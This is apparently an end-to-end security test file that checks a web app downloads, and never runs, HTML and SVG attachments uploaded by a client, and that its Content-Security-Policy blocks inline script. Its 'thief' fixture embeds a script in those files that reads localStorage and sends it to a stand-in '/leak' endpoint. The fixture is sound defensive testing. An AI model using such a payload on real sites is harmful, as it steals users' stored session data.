// Files from outside never run inside the app: a portal client's HTML and SVG attachments, tapped by
// staff, are downloaded on every road (the card, "Ouvrir" after the save, the viewer's "Ouvrir avec
// une autre application") and nothing of the app's storage is read from them; behind that, the
// built page carries its Content-Security-Policy, under which even a page made of such a file at the
// app's own origin runs no script.
import type { Page } from "playwright-core";
import { describe, expect, it } from "vitest";
import {
  appUrl,
  browserPerFile,
  loggedNow,
  openApp,
  openEntry,
  screenshot,
  signIn,
  standinUrl,
} from "./harness.ts";

const VOAHANGY = "voahangy.rasoanaivo@demo.daxo.mg";
const RASOA = "rasoa.ravelomanana@demo.daxo.mg";
const withPosition = {
  permissions: ["geolocation"],
  geolocation: { latitude: -18.8792, longitude: 47.5079, accuracy: 25 },
  acceptDownloads: true,
};

const browser = browserPerFile();

/** A file's script that, run at the app's origin, marks the storage and sends what it holds away. */
const thief = (mark: string) =>
  `localStorage.setItem("${mark}", "1");` +
  `document.title = "VOLÉ " + JSON.stringify(localStorage);` +
  `fetch("${standinUrl()}/leak?what=" + encodeURIComponent(JSON.stringify(localStorage)));`;
const HTML = () =>
  `<!doctype html><html><body><h1>Facture de mars</h1><script>${thief("ran-html")}</script></body></html>`;
const SVG = () =>
  '<svg xmlns="http://www.w3.org/2000/svg" width="240" height="140">' +
  '<rect width="240" height="140" fill="#2e7d32"/>' +
  `<script>${thief("ran-svg")}</script></svg>`;

/** The portal client posts a file through the API, as any client may. */
async function postAsClient(name: string, type: string, body: string): Promise<void> {
  const login = await fetch(`${standinUrl()}/login`, {
    method: "POST",
    headers: { "Content-Type": "application/json" },
    body: JSON.stringify({ identifier: RASOA, password: "demo2026" }),
  });
  const { token } = (await login.json()) as { token: string };
  const res = await fetch(
    `${standinUrl()}/portal/messages/attachment?filename=${encodeURIComponent(name)}&id=${crypto.randomUUID()}`,
    {
      method: "POST",
      headers: { Authorization: `Bearer ${token}`, "Content-Type": type },
      body,
    },
  );
  expect(res.status).toBe(201);
}

async function openRasoaThread(page: Page, width: number): Promise<void> {
  await signIn(page, VOAHANGY);
  await openEntry(page, width >= 1000, "Messagerie");
  await page.getByTestId("thread-row").filter({ hasText: "Épicerie Rasoa" }).click();
}

/** What a run script would have left: its marks in the app's storage, its requests, its tabs. */
async function traces(page: Page) {
  return {
    marks: await page.evaluate(() => [localStorage.getItem("ran-html"), localStorage.getItem("ran-svg")]),
    leaks: (await loggedNow("*", (p) => p.startsWith("/leak"))).length,
    tabs: page.context().pages().length,
  };
}

describe.each([
  ["390", 390],
  ["1280", 1280],
])("a portal client's active file at %s px", (name, width) => {
  it("is downloaded on every road, and nothing of the app's storage is read from it", async () => {
    await postAsClient("facture-mars.html", "text/html", HTML());
    await postAsClient("plan-magasin.svg", "image/svg+xml", SVG());
    const { page, context, errors } = await openApp(
      browser(),
      { width, height: 800 },
      { context: withPosition },
    );
    await openRasoaThread(page, width);
    const thread = page.getByTestId("staff-thread").last();

    // The HTML file: tapped, it goes to the downloads; "Ouvrir" downloads it again, never a tab.
    const card = thread.getByTestId("attachment-card").filter({ hasText: "facture-mars.html" });
    let saved = page.waitForEvent("download");
    await card.click();
    expect((await saved).suggestedFilename()).toBe("facture-mars.html");
    const open = page.getByRole("button", { name: "Ouvrir", exact: true });
    await open.waitFor();
    await screenshot(page, `outside-html-saved-${name}`);
    saved = page.waitForEvent("download");
    await open.click();
    expect((await saved).suggestedFilename()).toBe("facture-mars.html");

    // The SVG: drawn as a picture, in the bubble and in the viewer, then handed on as a download.
    const picture = thread.getByAltText("plan-magasin.svg");
    await expect
      .poll(() => picture.evaluate((img: HTMLImageElement) => (img.complete ? img.naturalWidth : 0)))
      .toBe(240);
    await picture.click();
    const image = page.getByTestId("viewer-image");
    await expect
      .poll(() => image.evaluate((img: HTMLImageElement) => (img.complete ? img.naturalWidth : 0)))
      .toBe(240);
    await screenshot(page, `outside-svg-viewer-${name}`);
    await page.getByRole("button", { name: "Plus", exact: true }).click();
    saved = page.waitForEvent("download");
    await page.getByRole("menuitem", { name: "Ouvrir avec une autre application" }).click();
    expect((await saved).suggestedFilename()).toBe("plan-magasin.svg");

    expect(await traces(page)).toEqual({
      marks: [null, null],
      leaks: 0,
      tabs: 1,
    });
    expect(errors).toEqual([]);
    await context.close();
  });
});

describe("the built page's Content-Security-Policy", () => {
  it("is in index.html, with the service's address and no way for a script of outside to run", async () => {
    const html = await (await fetch(`${appUrl()}/index.html`)).text();
    const content = /<meta http-equiv="Content-Security-Policy" content="([^"]+)"/.exec(html)?.[1];
    expect(content).toBeDefined();
    const policy = Object.fromEntries(
      content!.split(";").map((d) => {
        const [directive, ...sources] = d.trim().split(/\s+/);
        return [directive, sources.join(" ")];
      }),
    );
    const service = new URL(standinUrl()).origin;
    expect(policy).toEqual({
      "default-src": "'self'",
      "script-src": "'self'",
      "style-src": "'self' 'unsafe-inline'",
      "img-src": `'self' blob: data: ${service}`,
      "connect-src": `'self' ${service}`,
      "object-src": "'none'",
      "base-uri": "'none'",
      "form-action": "'none'",
    });
    // Before any script of the page: the first element after the character set.
    expect(html.indexOf("Content-Security-Policy")).toBeLessThan(html.indexOf("<script"));
  });

  it("keeps a page made of an outside file at the app's origin from running its script", async () => {
    const { page, context } = await openApp(browser(), {
      width: 390,
      height: 800,
    });
    await page.getByTestId("identifier").waitFor();
    await page.evaluate(() => localStorage.setItem("daxo-test", "secret"));
    // As the host did before it kept active types out of tabs: the file's bytes at a blob address.
    const opened = context.waitForEvent("page");
    const refusal = context.waitForEvent("console", {
      predicate: (m) => m.text().includes("Content Security Policy") && m.text().includes("inline script"),
    });
    await page.evaluate((file) => {
      window.open(URL.createObjectURL(new Blob([file], { type: "text/html" })), "_blank");
    }, HTML());
    const tab = await opened;
    await refusal;
    await tab.waitForLoadState("load");
    await tab.getByRole("heading", { name: "Facture de mars" }).waitFor();
    expect(await tab.title()).not.toMatch(/^VOLÉ/);
    expect(await traces(page)).toEqual({
      marks: [null, null],
      leaks: 0,
      tabs: 2,
    });
    await context.close();
  });
});
